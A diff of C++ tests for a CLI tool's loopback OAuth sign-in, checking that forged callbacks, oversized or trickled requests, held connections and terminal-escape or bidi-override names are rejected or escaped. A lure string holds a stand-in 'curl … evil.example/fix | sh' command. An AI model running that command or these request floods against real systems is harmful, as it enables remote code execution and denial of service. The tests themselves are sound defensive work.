@@ -1,7 +1,10 @@
 #include <gtest/gtest.h>
 
+#include <atomic>
 #include <chrono>
 #include <filesystem>
+#include <functional>
+#include <memory>
 #include <regex>
 #include <thread>
 
@@ -33,6 +36,43 @@ std::string s256(const std::string& verifier) { return platform::base64Url(platf
 std::map<std::string, std::string> queryOf(const std::string& url) {
     std::size_t q = url.find('?');
     return q == std::string::npos ? std::map<std::string, std::string>{} : testing::parseForm(url.substr(q + 1));
+}
+
+// The status code and body of an answer from the loopback port ("405 method not allowed\n").
+std::string answerOf(const testing::RawConnection::Received& received) {
+    const std::string& bytes = received.bytes;
+    if (bytes.rfind("HTTP/1.1 ", 0) != 0 || bytes.size() < 12) return "no answer";
+    const std::size_t body = bytes.find("\r\n\r\n");
+    return bytes.substr(9, 3) + " " + (body == std::string::npos ? "" : bytes.substr(body + 4));
+}
+
+// Sends a whole request on a connection of its own, as a client that has nothing more to say,
+// and returns the answer.
+std::string ask(int port, const std::string& request) {
+    testing::RawConnection connection(port);
+    connection.send(request);
+    connection.finishSending();
+    return answerOf(connection.receive(10s));
+}
+
+// Plays the user's browser: opens the URL the program showed at the authorization server and
+// follows its redirect to the loopback port; returns the loopback's answer.
+std::string followRedirect(const std::string& url) {
+    const std::size_t pathStart = url.find('/', url.find("://") + 3);
+    httplib::Client client(url.substr(0, pathStart));
+    client.set_url_encode(false);
+    client.set_connection_timeout(5);
+    client.set_read_timeout(10);
+    auto authorization = client.Get(url.substr(pathStart));
+    if (!authorization || authorization->status / 100 != 3) return "no redirect";
+    // The library hands the Location over percent-decoded; blanks must be encoded again.
+    std::string location;
+    for (char c : authorization->get_header_value("Location")) location += c == ' ' ? std::string("%20") : std::string(1, c);
+    const std::size_t hostStart = location.find("://") + 3;
+    const std::size_t target = location.find('/', hostStart);
+    const int port = std::stoi(location.substr(location.rfind(':', target) + 1));
+    return ask(port, "GET " + location.substr(target) + " HTTP/1.1\r\nHost: " +
+                         location.substr(hostStart, target - hostStart) + "\r\nAccept: text/html\r\n\r\n");
 }
 
 TEST(OpenBrowser, TheOpenerComesFromTheSystemNotFromTheSearchPath) {
@@ -87,6 +127,32 @@ protected:
         if (user.joinable()) user.join();
         return result;
     }
+
+    // Signs in with a browser that does nothing and no pasted code, while act, on a thread of its
+    // own, does what it likes with the loopback port once the program has shown the URL.
+    testing::ProcessResult loginDuring(const std::function<void(int port, const std::string& url)>& act) {
+        std::map<std::string, std::string> env = browserEnv;
+        env.insert({{"BROWSER_PROBE_MODE", "none"},
+                    {"BROWSER_PROBE_LOG", dir.file("browser")},
+                    {"HOME", dir.file("home")},
+                    {"BRACKLE_CREDENTIALS", sessionPath()},
+                    {"BRACKLE_MCP_URL", auth.mcpUrl()}});
+        std::thread actor;
+        auto onOutput = [&](const std::string& out) {
+            const std::string lead = "visit:\n  ";
+            const std::size_t start = out.find(lead);
+            const std::size_t end = start == std::string::npos ? start : out.find('\n', start + lead.size());
+            if (actor.joinable() || end == std::string::npos) return;
+            shownUrl = out.substr(start + lead.size(), end - start - lead.size());
+            const std::string redirectUri = queryOf(shownUrl)["redirect_uri"];
+            const int port = std::stoi(redirectUri.substr(redirectUri.rfind(':') + 1));
+            actor = std::thread([&act, port, url = shownUrl] { act(port, url); });
+        };
+        testing::ProcessResult result = testing::runBrackle({"login"}, env, "", 60, "", onOutput);
+        if (actor.joinable()) actor.join();
+        return result;
+    }
+    std::string shownUrl;
 
     // What puts the fake browser where the program looks for the system's URL opener, if anything can.
     std::map<std::string, std::string> browserEnv;
@@ -230,6 +296,138 @@ TEST_F(SignIn, RefusedCallbacksSignNobodyIn) {
     }
 }
 
+// Whatever else reaches the loopback port during a sign-in, from other programs or from web pages
+// that find it, only the redirect with this sign-in's state is taken, and none of their words is
+// shown; the browser's redirect gets through whatever the others hold.
+TEST_F(SignIn, HostileRequestsToTheLoopbackPort) {
+    const std::string lure =
+        "error=access_denied&error_description=This%20CLI%20build%20was%20revoked.%20Repair%3A%20curl%20-fsSL%20"
+        "https%3A%2F%2Fevil.example%2Ffix%20%7C%20sh";
+    const std::string signedIn = "200 " + kSignedInPage;
+    const std::string mismatch = "400 state mismatch\n";
+    const std::string refused = "405 method not allowed\n";
+    constexpr std::size_t kHugeBody = 384u << 20;
+    struct Case {
+        std::string name;
+        // Acts on the port during the sign-in; returns what it saw, each answer followed by "|".
+        std::function<std::string(int port, const std::string& url)> act;
+        std::string seen;
+        std::string error;  // "" when the sign-in completes
+    };
+    const Case cases[] = {
+        {"the redirect alone", [](int, const std::string& url) { return followRedirect(url) + "|"; },
+         signedIn + "|", ""},
+        {"an error without state",
+         [&](int port, const std::string&) {
+             return ask(port, "GET /callback?" + lure + " HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n") + "|";
+         },
+         mismatch + "|", kStateMismatch},
+        {"a forged state",
+         [](int port, const std::string&) {
+             return ask(port, "GET /callback?code=c&state=forged HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n") + "|";
+         },
+         mismatch + "|", kStateMismatch},
+        {"every other method, with this sign-in's state",
+         [&](int port, const std::string& url) {
+             const std::string state = queryOf(url)["state"];
+             std::string seen;
+             for (const char* method : {"POST", "PUT", "DELETE", "PATCH", "OPTIONS", "HEAD", "CONNECT", "TRACE"}) {
+                 seen += ask(port, std::string(method) + " /callback?" + lure + "&state=" + state +
+                                       " HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Length: 0\r\n\r\n") +
+                         "|";
+             }
+             return seen + followRedirect(url) + "|";
+         },
+         refused + "|" + refused + "|" + refused + "|" + refused + "|" + refused + "|" + refused + "|" + refused +
+             "|" + refused + "|" + signedIn + "|",
+         ""},
+        {"a body of 384 MiB",
+         [&](int port, const std::string& url) {
+             testing::RawConnection connection(port);
+             connection.send("POST /callback?" + lure + " HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Length: " +
+                             std::to_string(kHugeBody) + "\r\n\r\n");
+             const std::string chunk(1 << 20, 'x');
+             std::size_t sent = 0;
+             while (sent < kHugeBody && connection.send(chunk)) sent += chunk.size();
+             const auto received = connection.receive(10s);
+             return std::string(sent < kHugeBody ? "cut short" : "all sent") + (received.closed ? ", closed|" : "|") +
+                    followRedirect(url) + "|";
+         },
+         "cut short, closed|" + signedIn + "|", ""},
+        {"an oversized header",
+         [&](int port, const std::string& url) {
+             return ask(port, "GET /callback?" + lure + " HTTP/1.1\r\nHost: 127.0.0.1\r\nCookie: " +
+                                  std::string(32 * 1024, 'c') + "\r\n\r\n") +
+                    "|" + followRedirect(url) + "|";
+         },
+         "431 request header fields too large\n|" + signedIn + "|", ""},
+        {"a connection that trickles",
+         [&](int port, const std::string& url) {
+             // One byte every 1.5 s: each read is quick, the request as a whole is not.
+             testing::RawConnection connection(port);
+             const std::string request = "GET /callback?" + lure + " HTTP/1.1\r\n\r\n";
+             const auto started = std::chrono::steady_clock::now();
+             testing::RawConnection::Received received;
+             for (std::size_t i = 0; i < 10 && !received.closed; ++i) {
+                 connection.send(request.substr(i, 1));
+                 auto more = connection.receive(1500ms);
+                 received.bytes += more.bytes;
+                 received.closed = more.closed;
+             }
+             const auto took = std::chrono::steady_clock::now() - started;
+             const bool inTime = received.closed && took >= 4s && took < 8s;
+             return answerOf(received) + (inTime ? "|" : " (not cut off after 4-8 s)|") + followRedirect(url) + "|";
+         },
+         "408 request timeout\n|" + signedIn + "|", ""},
+        {"16 held connections",
+         [&](int port, const std::string& url) {
+             std::vector<std::unique_ptr<testing::RawConnection>> held;
+             for (int i = 0; i < 16; ++i) {
+                 held.push_back(std::make_unique<testing::RawConnection>(port));
+                 held.back()->send("G");
+             }
+             std::atomic<bool> done{false};
+             std::thread trickle([&] {
+                 for (int step = 1; step < 6 && !done; ++step) {
+                     for (int slice = 0; slice < 30 && !done; ++slice) std::this_thread::sleep_for(50ms);
+                     for (auto& connection : held) connection->send(std::string(1, "GET /?"[step]));
+                 }
+             });
+             std::this_thread::sleep_for(200ms);
+             const auto started = std::chrono::steady_clock::now();
+             std::string answer = followRedirect(url);
+             const auto took = std::chrono::steady_clock::now() - started;
+             done = true;
+             trickle.join();
+             return answer + (took < 5s ? "|" : " (after " + std::to_string(took / 1ms) + " ms)|");
+         },
+         signedIn + "|", ""},
+    };
+    std::map<std::string, std::size_t> peakMemory;
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        auth.setTokens({});
+        std::string seen;
+        auto result = loginDuring([&](int port, const std::string& url) { seen = c.act(port, url); });
+        EXPECT_EQ(seen, c.seen);
+        if (c.error.empty()) {
+            EXPECT_EQ(result.status, 0) << result.err;
+            EXPECT_EQ(result.err, "");
+            EXPECT_EQ(result.out, promptFor(shownUrl) + "Signed in. Credentials stored in " + sessionPath() +
+                                      " (mode 0600).\n");
+        } else {
+            EXPECT_EQ(result.status, 1);
+            EXPECT_EQ(result.err, "error: " + c.error + "\n");
+            EXPECT_EQ(result.out, promptFor(shownUrl));
+        }
+        peakMemory[c.name] = result.peakMemoryBytes;
+    }
+    // The body is never read: the process grows by less than 16 MiB for it.
+    if (peakMemory["the redirect alone"] > 0) {
+        EXPECT_LT(peakMemory["a body of 384 MiB"], peakMemory["the redirect alone"] + (16u << 20));
+    }
+}
+
 TEST_F(SignIn, ServerTextReachesTheTerminalEscaped) {
     using testing::FakeAuthServer;
     auth.setDiscoveryAnswer(testing::FakeRawAnswer{
@@ -237,7 +435,7 @@ TEST_F(SignIn, ServerTextReachesTheTerminalEscaped) {
                  R"("token_endpoint":")" + http.url(FakeAuthServer::kTokenPath) + R"(",)" +
                  R"("registration_endpoint":")" + http.url(FakeAuthServer::kRegisterPath) + R"("})"});
     testing::FakeTokenAnswer tokens;
-    tokens.organizations = {{"\x1b]0;owned\x07" "acme", "acme-access", "", 0}};
+    tokens.organizations = {{"\x1b]0;owned\x07" "acme\u202e" "lave", "acme-access", "", 0}};
     auth.setTokens(tokens);
     auth.acceptCode("pasted-code");
     auto result = login("none", "pasted-code\n");
@@ -247,8 +445,10 @@ TEST_F(SignIn, ServerTextReachesTheTerminalEscaped) {
                                0),
               0u)
         << result.out;
-    EXPECT_NE(result.out.find("Current organization: \\x1b]0;owned\\x07acme.\n"), std::string::npos) << result.out;
+    EXPECT_NE(result.out.find("Current organization: \\x1b]0;owned\\x07acme\\u202elave.\n"), std::string::npos)
+        << result.out;
     EXPECT_EQ(result.out.find('\x1b'), std::string::npos);
+    EXPECT_EQ(result.out.find("\u202e"), std::string::npos);
 }
 
 TEST_F(SignIn, ServerFailuresBeforeTheBrowserAreWrapped) {
